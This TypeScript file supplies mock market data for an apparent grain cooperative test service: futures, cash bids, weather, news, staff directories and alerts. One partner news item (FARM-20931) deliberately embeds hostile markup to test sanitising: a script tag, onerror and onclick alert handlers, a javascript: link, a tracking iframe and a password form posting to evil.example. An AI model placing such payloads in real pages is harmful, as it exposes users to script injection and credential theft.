// Market data of the stand-in: commodities, futures, cash bids per location, weather, news,
// location details, announcements and location alerts. Dates follow the moment the data is built.

import { round } from "../lib/numbers";
import { RADAR_BASE } from "../lib/services";
import {
  addDays,
  addMonths,
  dayFromParts,
  isoInstant,
  monthBounds,
  monthLabel,
  monthOf,
  weekday,
} from "../lib/dates";
import type { UserLocation } from "./users";

// ---- Futures -------------------------------------------------------------------------------

export type SeriesKey = "corn" | "soybeans" | "wheat" | "kcWheat" | "canola";

interface FuturesSeries {
  description: string;
  root: string;
  exchange: string;
  /** Contract months, 1 to 12. */
  months: number[];
  /** Last price of the front contract; each later contract adds `carry`. */
  base: number;
  carry: number;
  /** Change of the last price, per contract from the front (signed). */
  changes: number[];
  decimals: number;
}

const SERIES: Record<SeriesKey, FuturesSeries> = {
  corn: {
    description: "Corn",
    root: "C",
    exchange: "CBOT",
    months: [3, 5, 7, 9, 12],
    base: 4.485,
    carry: 0.0875,
    changes: [0.0325, 0.03, 0.0275, 0.0225],
    decimals: 4,
  },
  soybeans: {
    description: "Soybeans",
    root: "S",
    exchange: "CBOT",
    months: [1, 3, 5, 7, 8, 9, 11],
    base: 11.8425,
    carry: 0.065,
    changes: [-0.085, -0.08, -0.0725, -0.0675],
    decimals: 4,
  },
  wheat: {
    description: "Wheat",
    root: "W",
    exchange: "CBOT",
    months: [3, 5, 7, 9, 12],
    base: 5.915,
    carry: 0.1225,
    changes: [-0.0125, -0.0075, 0, 0.005],
    decimals: 4,
  },
  kcWheat: {
    description: "KC HRW Wheat",
    root: "KE",
    exchange: "KCBT",
    months: [3, 5, 7, 9, 12],
    base: 6.0475,
    carry: 0.115,
    changes: [0.045, 0.0425, 0.04, 0.035],
    decimals: 4,
  },
  canola: {
    description: "Canola",
    root: "RS",
    exchange: "ICE",
    months: [1, 3, 5, 7, 11],
    base: 485.3,
    carry: 6.2,
    changes: [3.4, 2.9, -1.1, -0.8],
    decimals: 2,
  },
};

const MONTH_CODES = "FGHJKMNQUVXZ";

export interface FuturesContract {
  series: SeriesKey;
  /** Month letter, e.g. "N" for July. */
  monthCode: string;
  /** Two-digit year, e.g. "27". */
  yearCode: string;
  year: number;
  month: number;
  /** Position from the front contract, 0 first. */
  index: number;
  /** e.g. "CN27". */
  symbol: string;
  last: number;
}

/** The next `count` contracts of a series as seen on `today` (a month's contract rolls off mid-month). */
export function frontContracts(key: SeriesKey, today: string, count: number): FuturesContract[] {
  const s = SERIES[key];
  const { year, month } = monthOf(today);
  const day = Number(today.slice(8, 10));
  const out: FuturesContract[] = [];
  for (let offset = 0; out.length < count; offset++) {
    const y = year + Math.floor((month - 1 + offset) / 12);
    const m = ((month - 1 + offset) % 12) + 1;
    if (!s.months.includes(m) || (offset === 0 && day > 14)) continue;
    const index = out.length;
    const yearCode = String(y % 100).padStart(2, "0");
    out.push({
      series: key,
      monthCode: MONTH_CODES[m - 1],
      yearCode,
      year: y,
      month: m,
      index,
      symbol: `${s.root}${MONTH_CODES[m - 1]}${yearCode}`,
      last: round(s.base + s.carry * index, s.decimals),
    });
  }
  return out;
}

/** The contract a delivery month is priced on: the first one of that month or later. */
export function contractForDelivery(key: SeriesKey, today: string, deliveryDay: string): FuturesContract {
  const { year, month } = monthOf(deliveryDay);
  const want = year * 12 + month;
  const found = frontContracts(key, today, 12).find((c) => c.year * 12 + c.month >= want);
  if (!found) throw new Error(`No ${key} contract for ${deliveryDay}`);
  return found;
}

export function futuresQuotes(today: string, now: number) {
  return {
    commodities: (Object.keys(SERIES) as SeriesKey[]).map((key, ci) => {
      const s = SERIES[key];
      return {
        description: s.description,
        quotes: frontContracts(key, today, 4).map((c, i) => {
          const change = s.changes[i % s.changes.length];
          const tick = s.decimals === 2 ? 0.1 : 0.0025;
          return {
            contractMonth: monthLabel(dayFromParts(c.year, c.month, 1)),
            symbol: c.symbol,
            tradeDateTime: isoInstant(now - (3 + ci * 2 + i) * 60_000),
            high: round(c.last + Math.max(change, 0) + 6 * tick, s.decimals),
            low: round(c.last + Math.min(change, 0) - 5 * tick, s.decimals),
            last: c.last,
            change,
          };
        }),
      };
    }),
  };
}

// ---- Commodities and cash bids ---------------------------------------------------------------

export type CommodityKey = "corn" | "soybeans" | "wheat" | "canola" | "barley";

export interface Commodity {
  key: CommodityKey;
  /** Bid-sheet name, also the commodity name of offers and contracts. */
  name: string;
  commodityCode: string;
  series: SeriesKey;
  unit: string;
  /** Alternative unit and how many `unit`s make one of it. */
  alt?: { unit: string; factor: number };
  materialCode: string;
  materialDesc: string;
  /** Pounds per unit, for scale tickets. */
  lbPerUnit: number;
  currency: string;
}

export const COMMODITIES: Record<CommodityKey, Commodity> = {
  corn: {
    key: "corn",
    name: "Corn",
    commodityCode: "@C",
    series: "corn",
    unit: "BU",
    alt: { unit: "MT", factor: 39.3679 },
    materialCode: "100010",
    materialDesc: "Yellow Corn #2",
    lbPerUnit: 56,
    currency: "USD",
  },
  soybeans: {
    key: "soybeans",
    name: "Soybeans",
    commodityCode: "@S",
    series: "soybeans",
    unit: "BU",
    alt: { unit: "MT", factor: 36.7437 },
    materialCode: "100020",
    materialDesc: "Soybeans #1 Yellow",
    lbPerUnit: 60,
    currency: "USD",
  },
  wheat: {
    key: "wheat",
    name: "Wheat",
    commodityCode: "@KE",
    series: "kcWheat",
    unit: "BU",
    alt: { unit: "MT", factor: 36.7437 },
    materialCode: "100030",
    materialDesc: "Hard Red Winter Wheat #1",
    lbPerUnit: 60,
    currency: "USD",
  },
  canola: {
    key: "canola",
    name: "Canola",
    commodityCode: "@RS",
    series: "canola",
    unit: "MT",
    materialCode: "100040",
    materialDesc: "Canola #1",
    lbPerUnit: 2204.62,
    currency: "USD",
  },
  barley: {
    key: "barley",
    name: "Barley",
    // Feed barley is bid off corn futures.
    commodityCode: "@C",
    series: "corn",
    unit: "BU",
    alt: { unit: "MT", factor: 45.9296 },
    materialCode: "100050",
    materialDesc: "Feed Barley #2",
    lbPerUnit: 48,
    currency: "USD",
  },
};

interface SheetSetting {
  commodity: CommodityKey;
  /** Basis of the first delivery period; later periods narrow by 3 cents (or 1.50 a tonne). */
  basis: number;
  offersEnabled: boolean;
  contractsEnabled: boolean;
  /** A sheet as some feeds send it: no publication time; the last period lacks basis and alternative bid and gives its bid as text. */
  sparse?: true;
}

/** Locations whose market data is out of service: their cash bids and futures fail. */
export const MARKET_DATA_DOWN: readonly string[] = ["9302"];

const SHEETS: Record<string, SheetSetting[]> = {
  "4102": [
    { commodity: "corn", basis: -0.32, offersEnabled: true, contractsEnabled: true },
    { commodity: "soybeans", basis: -0.58, offersEnabled: true, contractsEnabled: true },
    { commodity: "wheat", basis: -0.45, offersEnabled: true, contractsEnabled: false },
  ],
  "4117": [
    { commodity: "corn", basis: -0.28, offersEnabled: true, contractsEnabled: true },
    { commodity: "soybeans", basis: -0.52, offersEnabled: true, contractsEnabled: true },
    { commodity: "canola", basis: -14.5, offersEnabled: true, contractsEnabled: true },
    { commodity: "barley", basis: -1.2, offersEnabled: false, contractsEnabled: true },
  ],
  "5230": [
    { commodity: "wheat", basis: -0.38, offersEnabled: true, contractsEnabled: true },
    { commodity: "corn", basis: -0.35, offersEnabled: true, contractsEnabled: true },
    { commodity: "barley", basis: -1.35, offersEnabled: false, contractsEnabled: true, sparse: true },
  ],
};

export const PERIODS_PER_SHEET = 4;

export interface DeliveryPeriod {
  name: string;
  startDate: string;
  endDate: string;
  futures: number;
  basis: number;
  bid: number;
  contract: FuturesContract;
}

export interface BidSheet {
  locationCode: string;
  commodity: Commodity;
  offersEnabled: boolean;
  contractsEnabled: boolean;
  sparse: boolean;
  periods: DeliveryPeriod[];
}

/** The bid sheets of a location: one per commodity, each with its delivery months from today on. */
export function bidSheets(locationCode: string, today: string): BidSheet[] {
  return (SHEETS[locationCode] ?? []).map((setting) => {
    const commodity = COMMODITIES[setting.commodity];
    const decimals = commodity.unit === "MT" ? 2 : 4;
    const step = commodity.unit === "MT" ? 1.5 : 0.03;
    const periods = Array.from({ length: PERIODS_PER_SHEET }, (_, i) => {
      const month = monthBounds(addMonths(today, i));
      const contract = contractForDelivery(commodity.series, today, month.start);
      const basis = round(setting.basis + step * i, decimals);
      return {
        name: monthLabel(month.start),
        startDate: i === 0 ? today : month.start,
        endDate: month.end,
        futures: contract.last,
        basis,
        bid: round(contract.last + basis, decimals),
        contract,
      };
    });
    return {
      locationCode,
      commodity,
      offersEnabled: setting.offersEnabled,
      contractsEnabled: setting.contractsEnabled,
      sparse: setting.sparse === true,
      periods,
    };
  });
}

export function findSheet(locationCode: string, name: string, today: string): BidSheet | undefined {
  return bidSheets(locationCode, today).find((s) => s.commodity.name === name);
}

export function cashBidsReply(location: UserLocation, today: string, now: number) {
  return {
    locationsDataItem: { code: location.code, name: location.name },
    bidSheets: bidSheets(location.code, today).map((sheet, si) => {
      const c = sheet.commodity;
      return {
        name: c.name,
        commodityCode: c.commodityCode,
        currency: c.currency,
        unitMeasure: c.unit,
        ...(c.alt ? { altUnitMeasure: c.alt.unit } : {}),
        ...(sheet.sparse ? {} : { pubDate: isoInstant(now - (40 + si * 7) * 60_000) }),
        offersEnabled: sheet.offersEnabled,
        contractsEnabled: sheet.contractsEnabled,
        deliveryPeriods: sheet.periods.map((p, pi) => {
          const gaps = sheet.sparse && pi === sheet.periods.length - 1;
          return {
            name: p.name,
            futures: p.futures,
            ...(gaps ? {} : { basis: p.basis }),
            bid: gaps ? p.bid.toFixed(4) : p.bid,
            ...(c.alt && !gaps ? { alternateBid: round(p.bid * c.alt.factor, 2) } : {}),
            contractMonth: p.contract.monthCode,
            contractYear: p.contract.yearCode,
          };
        }),
      };
    }),
  };
}

// ---- Weather ---------------------------------------------------------------------------------

interface WeatherSite {
  zip: string;
  reportingCity: string;
  current: {
    temp: number;
    observation: number | string;
    feelsLike: number;
    windDir: string;
    windSpeed: number;
    humidity: number;
    dewPoint: number;
    sunrise: string;
    sunset: string;
  };
  /** Condition picture (null when the feed sends none), high and low for today and the next four days; null: no forecast at all. */
  forecast: Array<[string | null, number, number]> | null;
}

/** Postal codes whose station has nothing to report right now: the service answers 204. */
export const SILENT_WEATHER_STATIONS: readonly string[] = ["57401"];

const WEATHER_SITES: WeatherSite[] = [
  {
    zip: "68801",
    reportingCity: "Prairie Creek, NE",
    current: { temp: 81, observation: 5, feelsLike: 83, windDir: "SSW", windSpeed: 14, humidity: 52, dewPoint: 61, sunrise: "6:01 AM", sunset: "8:58 PM" },
    forecast: [["partlySunny", 86, 64], ["thunder", 79, 62], ["rainshowers", 74, 58], ["partlycloudy", 80, 60], ["sunny", 88, 66]],
  },
  {
    zip: "68405",
    reportingCity: "Milford Junction, NE",
    current: { temp: 77, observation: 2, feelsLike: 77, windDir: "S", windSpeed: 9, humidity: 61, dewPoint: 62, sunrise: "5:56 AM", sunset: "8:54 PM" },
    forecast: [["partlycloudy", 84, 65], ["thunder", 78, 63], ["rain", 71, 59], ["cloudy", 75, 58], ["sunny", 85, 64]],
  },
  {
    zip: "67530",
    reportingCity: "Elm Bluff, KS",
    // Some feeds send the observation code as its decimal text.
    current: { temp: 92, observation: "7", feelsLike: 97, windDir: "SW", windSpeed: 18, humidity: 38, dewPoint: 63, sunrise: "6:10 AM", sunset: "8:47 PM" },
    forecast: [["hot", 95, 70], ["sunny", 93, 69], ["windy", 90, 67], ["thunder", 86, 66], ["partlySunny", 89, 68]],
  },
  {
    zip: "S4P 3Y2",
    reportingCity: "Regina, SK",
    current: { temp: 64, observation: 23, feelsLike: 64, windDir: "NW", windSpeed: 21, humidity: 70, dewPoint: 54, sunrise: "4:51 AM", sunset: "9:38 PM" },
    forecast: [["rainshowers", 68, 50], ["cloudy", 66, 48], ["partlycloudy", 71, 51], ["sunny", 75, 53], ["sunny", 77, 55]],
  },
  {
    // A station whose forecast feed is down: current conditions only.
    zip: "58102",
    reportingCity: "Fargo, ND",
    current: { temp: 58, observation: 14, feelsLike: 54, windDir: "NNW", windSpeed: 27, humidity: 44, dewPoint: 37, sunrise: "5:41 AM", sunset: "9:21 PM" },
    forecast: null,
  },
  {
    // A feed with gaps: an observation code outside the table, a day without a
    // condition and a condition that names no known picture.
    zip: "57501",
    reportingCity: "Pierre, SD",
    current: { temp: 73, observation: 31, feelsLike: 73, windDir: "W", windSpeed: 11, humidity: 35, dewPoint: 44, sunrise: "6:12 AM", sunset: "9:15 PM" },
    forecast: [["sunny", 84, 60], [null, 82, 59], ["tornado", 77, 55], ["thunder", 75, 54], ["clear", 81, 57]],
  },
];

/** A postal code in a form the weather service reads: five digits (with an optional +4) or Canadian. */
export function normalizePostalCode(code: string): string | undefined {
  const text = code.trim().toUpperCase();
  const zip = /^(\d{5})(-\d{4})?$/.exec(text);
  if (zip) return zip[1];
  const ca = /^([A-Z]\d[A-Z])\s?(\d[A-Z]\d)$/.exec(text);
  return ca ? `${ca[1]} ${ca[2]}` : undefined;
}

/** Path of the stand-in's radar picture, on the server that answered the weather request. */
export const RADAR_PATH = `${RADAR_BASE}/map.svg`;

/** A radar picture: rain cells over a grey map, labelled with the postal code. */
export function radarPicture(postalCode: string): string {
  const label = postalCode.replace(/[^A-Za-z0-9 ]/g, "").slice(0, 10);
  return (
    '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 400 300">' +
    '<rect width="400" height="300" fill="#d9ddd6"/>' +
    '<path d="M0 210 C80 190 140 240 220 215 S340 170 400 190" stroke="#b9c0b4" stroke-width="6" fill="none"/>' +
    '<path d="M120 0 L150 300 M0 90 L400 120" stroke="#c7ccc3" stroke-width="3"/>' +
    '<ellipse cx="250" cy="110" rx="70" ry="40" fill="#7cc576" opacity=".8"/>' +
    '<ellipse cx="270" cy="105" rx="35" ry="20" fill="#f2d04b" opacity=".9"/>' +
    '<ellipse cx="280" cy="102" rx="12" ry="8" fill="#e0533d"/>' +
    '<ellipse cx="90" cy="220" rx="45" ry="22" fill="#7cc576" opacity=".7"/>' +
    '<circle cx="200" cy="150" r="5" fill="#1f3d2b"/>' +
    `<text x="210" y="170" font-family="sans-serif" font-size="16" fill="#1f3d2b">${label}</text>` +
    "</svg>"
  );
}

export function weatherReply(postalCode: string, today: string, origin = "https://radar.talvo-weather.example") {
  const site = WEATHER_SITES.find((s) => s.zip === postalCode);
  if (!site) return undefined;
  const c = site.current;
  return {
    current: {
      zip: site.zip,
      reportingCity: site.reportingCity,
      temp: c.temp,
      observation: c.observation,
      feelsLike: c.feelsLike,
      windDir: c.windDir,
      windSpeed: c.windSpeed,
      windUom: "mph",
      humidity: c.humidity,
      dewPoint: c.dewPoint,
      sunriseTimeLocalString: c.sunrise,
      sunsetTimeLocalString: c.sunset,
      radarURL: `${origin}${RADAR_PATH}?zip=${encodeURIComponent(site.zip)}&zoom=7`,
    },
    ...(site.forecast
      ? {
          forecast: site.forecast.map(([condition, highTemp, lowTemp], i) => ({
            dayOfWeek: weekday(addDays(today, i)),
            ...(condition === null ? {} : { condition }),
            highTemp,
            lowTemp,
          })),
        }
      : {}),
  };
}

// ---- News and market commentary --------------------------------------------------------------

export const COMMENTARY_TYPE = "TALVO";

interface NewsItem {
  id: string;
  type: string;
  title: string;
  /** Minutes before the data was built; null for an item the feed sends without a date. */
  ageMinutes: number | null;
  synopsis?: string;
  body: string;
}

const COMMENTARIES: NewsItem[] = [
  {
    id: "MC-3107",
    type: COMMENTARY_TYPE,
    title: "Morning Market Commentary",
    synopsis: "Corn firm on hot, dry forecast; beans slip. ",
    ageMinutes: 95,
    body:
      "<h3>Overnight</h3><p>Corn traded <strong>3 to 4 cents higher</strong> overnight as the 6-10 day outlook " +
      "turned hotter and drier for the western Corn Belt. Soybeans gave back <em>8 cents</em> on slow export demand.</p>" +
      "<ul><li>Corn: support at the 20-day average, resistance near last week's high.</li>" +
      "<li>Soybeans: crush margins remain strong; watch Thursday's export sales.</li>" +
      "<li>KC wheat: harvest is 40% done in Kansas; yields better than expected.</li></ul>" +
      '<p>Full weather maps: <a href="https://www.talvo.example/markets/weather">Talvo weather desk</a>.</p>',
  },
  {
    id: "MC-3106",
    type: COMMENTARY_TYPE,
    title: "Closing Market Commentary",
    synopsis: "Wheat harvest pressure eases. ",
    ageMinutes: 60 * 17,
    body:
      "<p>Wheat closed mixed as harvest selling slowed. Basis at our Kansas locations firmed " +
      "<strong>2 cents</strong> on strong mill demand.</p><p>Corn and soybeans closed near the middle of the day's range.</p>",
  },
  {
    id: "MC-3105",
    type: COMMENTARY_TYPE,
    title: "Weekly Outlook",
    synopsis: "Acreage report next week. ",
    ageMinutes: 60 * 24 * 3,
    body:
      "<p>The acreage report on the 30th is the next big event. Trade estimates put corn at " +
      "<strong>91.2 million acres</strong> &amp; soybeans at 86.1 million.</p>",
  },
];

const OTHER_NEWS: NewsItem[] = [
  {
    id: "DTN-884120",
    type: "DTN",
    title: "DTN Midday Grains: Corn Higher on Weather",
    ageMinutes: 50,
    body:
      "CORN      +3 1/4   Weather premium returns\nSOYBEANS  -8 1/2   Export sales light\nWHEAT     -1 1/4   Harvest pressure\n\n" +
      "Corn is higher at midday as forecasts turn hotter &amp; drier for the <b>western Corn Belt</b>.",
  },
  {
    id: "AGC-55231",
    type: "AGC",
    title: "Fertilizer Prices Ease Ahead of Fall Application",
    ageMinutes: 60 * 6,
    body: "Anhydrous    $712/ton   -1%\nUrea         $498/ton   -2%\nPotash       $402/ton   unch\n\nRetail prices eased for a third week.",
  },
  {
    id: "DTN-884077",
    type: "DTN",
    title: "USDA Crop Progress: Corn Condition 68% Good to Excellent",
    ageMinutes: 60 * 20,
    body: "Corn condition   68% G/E  (prev. week 70%)\nSoybeans         65% G/E  (prev. week 66%)\n\nConditions slipped in Nebraska &amp; Iowa.",
  },
  {
    id: "AGC-55198",
    type: "AGC",
    title: "River Freight Rates Climb as Water Levels Drop",
    ageMinutes: 60 * 30,
    body: "St. Louis barge rates rose 12% on the week as low water limits drafts.\n<i>Rates in percent of tariff.</i>",
  },
  {
    id: "DTN-884011",
    type: "DTN",
    title: "Export Inspections Below Expectations",
    ageMinutes: 60 * 9,
    body: "Corn      1,102,000 MT\nSoybeans    301,000 MT\nWheat       455,000 MT",
  },
  {
    // A long article from a partner feed whose markup carries things that must never run or load.
    id: "FARM-20931",
    type: "FARM",
    title: "Drought Monitor Update: Dry Conditions Expand Across the Central Plains and Western Corn Belt Ahead of Pollination",
    ageMinutes: 60 * 3,
    body:
      "<p>Abnormally dry conditions expanded across <strong>southern Nebraska</strong> and <em>north-central Kansas</em> this week, " +
      "with topsoil moisture rated short to very short on 48% of acres.</p>" +
      '<script>document.title = "hijacked"</script>' +
      '<p><img src="https://images.talvo.example/drought-map.png" alt="Drought map" onerror="alert(1)"> The map shows the change from last week.</p>' +
      '<iframe src="https://ads.example/track"></iframe>' +
      '<p onclick="alert(2)">Forecasters expect a return to near-normal rainfall by mid-month, ' +
      'though <a href="javascript:alert(3)">the extended outlook</a> remains uncertain. ' +
      'Read the full <a href="https://droughtmonitor.example/current">Drought Monitor</a>.</p>' +
      "<p>" + "Growers in the affected counties should watch for leaf rolling in the afternoon heat. ".repeat(8) + "</p>" +
      '<form action="https://evil.example/"><input name="pw"></form>',
  },
  {
    id: "AGC-55140",
    type: "AGC",
    title: "Weekly Basis Report",
    ageMinutes: null,
    body: "Basis by location will be posted once the week's trades settle.",
  },
];

const newsTime = (item: NewsItem, builtAt: number) => (item.ageMinutes === null ? undefined : isoInstant(builtAt - item.ageMinutes * 60_000));

export function newsReply(builtAt: number) {
  return {
    talvoNews: COMMENTARIES.map((n) => ({
      id: n.id,
      type: n.type,
      title: n.title,
      synopsis: n.synopsis ?? "",
      dateTime: newsTime(n, builtAt),
    })),
    // In the feed's own order, not by date: the page sorts.
    otherNews: OTHER_NEWS.map((n) => ({ id: n.id, type: n.type, title: n.title, dateTime: newsTime(n, builtAt) })),
  };
}

export function newsItemReply(type: string, id: string, builtAt: number) {
  const commentary = COMMENTARIES.find((n) => n.type === type && n.id === id);
  if (commentary) {
    return {
      id: commentary.id,
      type: commentary.type,
      title: commentary.title,
      dateTime: newsTime(commentary, builtAt),
      body: commentary.body,
      siblings: COMMENTARIES.filter((n) => n !== commentary).map((n) => ({ id: n.id, type: n.type, title: n.title })),
    };
  }
  const item = OTHER_NEWS.find((n) => n.type === type && n.id === id);
  return item && { id: item.id, type: item.type, title: item.title, dateTime: newsTime(item, builtAt), body: item.body };
}

// ---- Location details and announcements ------------------------------------------------------

interface LocationDirectoryEntry {
  phones: Array<{ value: string; description: string }>;
  hours: Array<{ title: string; days: Array<{ day: string; hours: string }> }>;
  staff: Array<{ jobTitle: string; name: string; phone: string; email: string }>;
}

const WEEKDAY_HOURS = [
  { day: "Monday - Friday", hours: "7:30 AM - 5:00 PM" },
  { day: "Saturday", hours: "8:00 AM - 12:00 PM" },
  { day: "Sunday", hours: "Closed" },
];

const DIRECTORY: Record<string, LocationDirectoryEntry> = {
  "4102": {
    phones: [
      { value: "308-555-0140", description: "Main Office" },
      { value: "308-555-0147", description: "Grain Desk" },
    ],
    hours: [
      { title: "Office Hours", days: WEEKDAY_HOURS },
      { title: "Harvest Hours", days: [{ day: "Monday - Saturday", hours: "7:00 AM - 9:00 PM" }, { day: "Sunday", hours: "12:00 PM - 6:00 PM" }] },
    ],
    staff: [
      { jobTitle: "Location Manager", name: "Ray Hoffman", phone: "308-555-0141/308-555-0188", email: "ray.hoffman@talvo.example" },
      { jobTitle: "Grain Merchandiser", name: "Lena Brandt", phone: "308-555-0147", email: "lena.brandt@talvo.example" },
    ],
  },
  "4117": {
    phones: [{ value: "402-555-0110", description: "Main Office" }],
    hours: [{ title: "Office Hours", days: WEEKDAY_HOURS }],
    staff: [
      { jobTitle: "Location Manager", name: "Marcus Ortega", phone: "402-555-0111", email: "marcus.ortega@talvo.example" },
      { jobTitle: "Grain Merchandiser", name: "Priya Nair", phone: "402-555-0115/402-555-0199", email: "priya.nair@talvo.example" },
      { jobTitle: "Scale Operator", name: "Tom Reilly", phone: "402-555-0112", email: "tom.reilly@talvo.example" },
    ],
  },
  "5230": {
    phones: [
      { value: "620-555-0170", description: "Terminal Office" },
      { value: "620-555-0175", description: "" },
    ],
    hours: [
      { title: "Office Hours", days: WEEKDAY_HOURS },
      { title: "Wheat Harvest Hours", days: [{ day: "Every day", hours: "6:00 AM - 10:00 PM" }] },
    ],
    staff: [{ jobTitle: "Terminal Manager", name: "Joan Whitfield", phone: "620-555-0171", email: "joan.whitfield@talvo.example" }],
  },
};

export function locationsReply(locations: readonly UserLocation[]) {
  return {
    locations: locations.map((l) => {
      const entry = DIRECTORY[l.code] ?? { phones: [], hours: [], staff: [] };
      return {
        code: l.code,
        name: l.name,
        address: { ...l.address, country: "US" },
        communicationMethods: entry.phones,
        hours: entry.hours,
        staff: entry.staff,
      };
    }),
  };
}

export interface Announcement {
  id: string;
  locationCode: string;
  articleTitle: string;
  articleText: string;
  relatedLink: string | null;
  attachedFilePath: string | null;
}

export const ANNOUNCEMENTS: readonly Announcement[] = [
  {
    id: "AN-20417",
    locationCode: "4102",
    articleTitle: "New Grain Dryer Online",
    articleText: "Our new 2,500 bushel-per-hour dryer is running. Wet corn is welcome at the usual shrink schedule.",
    relatedLink: "https://www.talvo.example/locations/prairie-creek/dryer",
    attachedFilePath: "https://www.talvo.example/files/prairie-creek-shrink-schedule.pdf",
  },
  {
    id: "AN-20422",
    locationCode: "4102",
    articleTitle: "Holiday Hours",
    articleText: "The office closes at noon on Friday, July 3. The scale stays open until 5:00 PM.",
    relatedLink: null,
    attachedFilePath: null,
  },
  {
    id: "AN-20430",
    locationCode: "4117",
    articleTitle: "Canola Receiving Starts August 1",
    articleText: "Milford Junction takes canola from August 1. Call ahead to book a delivery slot.",
    relatedLink: "https://www.talvo.example/canola",
    attachedFilePath: null,
  },
  {
    id: "AN-20435",
    locationCode: "5230",
    articleTitle: "Wheat Protein Premiums",
    articleText: "Premiums for 12% protein and above are posted daily with the cash bids.",
    relatedLink: null,
    attachedFilePath: "https://www.talvo.example/files/elm-bluff-protein-scale.pdf",
  },
];

// ---- Location alerts -------------------------------------------------------------------------

export interface LocationAlert {
  id: string;
  lastUpdated: string;
  locationCodes: string[];
  /** May hold markup entities. */
  text: string;
  dismissed: boolean;
}

/** The alerts of a user's locations; the oldest one is already dismissed. */
export function demoAlerts(locations: readonly UserLocation[], builtAt: number): LocationAlert[] {
  const codes = new Set(locations.map((l) => l.code));
  const hoursAgo = (h: number) => isoInstant(builtAt - h * 3_600_000);
  const all: LocationAlert[] = [
    {
      id: "LA-9004",
      lastUpdated: hoursAgo(2),
      locationCodes: ["4102", "4117"],
      text: "Severe storms expected this evening &ndash; the scales close at 6:00 PM. Trucks in line by then will be unloaded.",
      dismissed: false,
    },
    {
      id: "LA-9003",
      lastUpdated: hoursAgo(20),
      locationCodes: ["5230"],
      text: "Wheat dump pit #2 is down for repairs; expect &quot;longer&quot; lines until Thursday.",
      dismissed: false,
    },
    {
      id: "LA-9002",
      lastUpdated: hoursAgo(30),
      locationCodes: ["4117"],
      text: "Milford Junction is not taking barley this week &amp; next. Deliver to Elm Bluff Terminal instead.",
      dismissed: false,
    },
    {
      id: "LA-9001",
      lastUpdated: hoursAgo(24 * 6),
      locationCodes: ["4102"],
      text: "Rail loading on Tuesday: the east driveway is closed 8 AM &ndash; 2 PM.",
      dismissed: true,
    },
  ];
  return all.filter((a) => a.locationCodes.some((c) => codes.has(c)));
}

export function alertsReply(alerts: readonly LocationAlert[], locations: readonly UserLocation[]) {
  const names = new Map(locations.map((l) => [l.code, l.name]));
  return {
    locationAlerts: alerts.map((a) => ({
      id: a.id,
      lastUpdated: a.lastUpdated,
      locations: a.locationCodes.filter((c) => names.has(c)).map((c) => ({ code: c, name: names.get(c) })),
      text: a.text,
      dismissed: a.dismissed,
    })),
  };
}
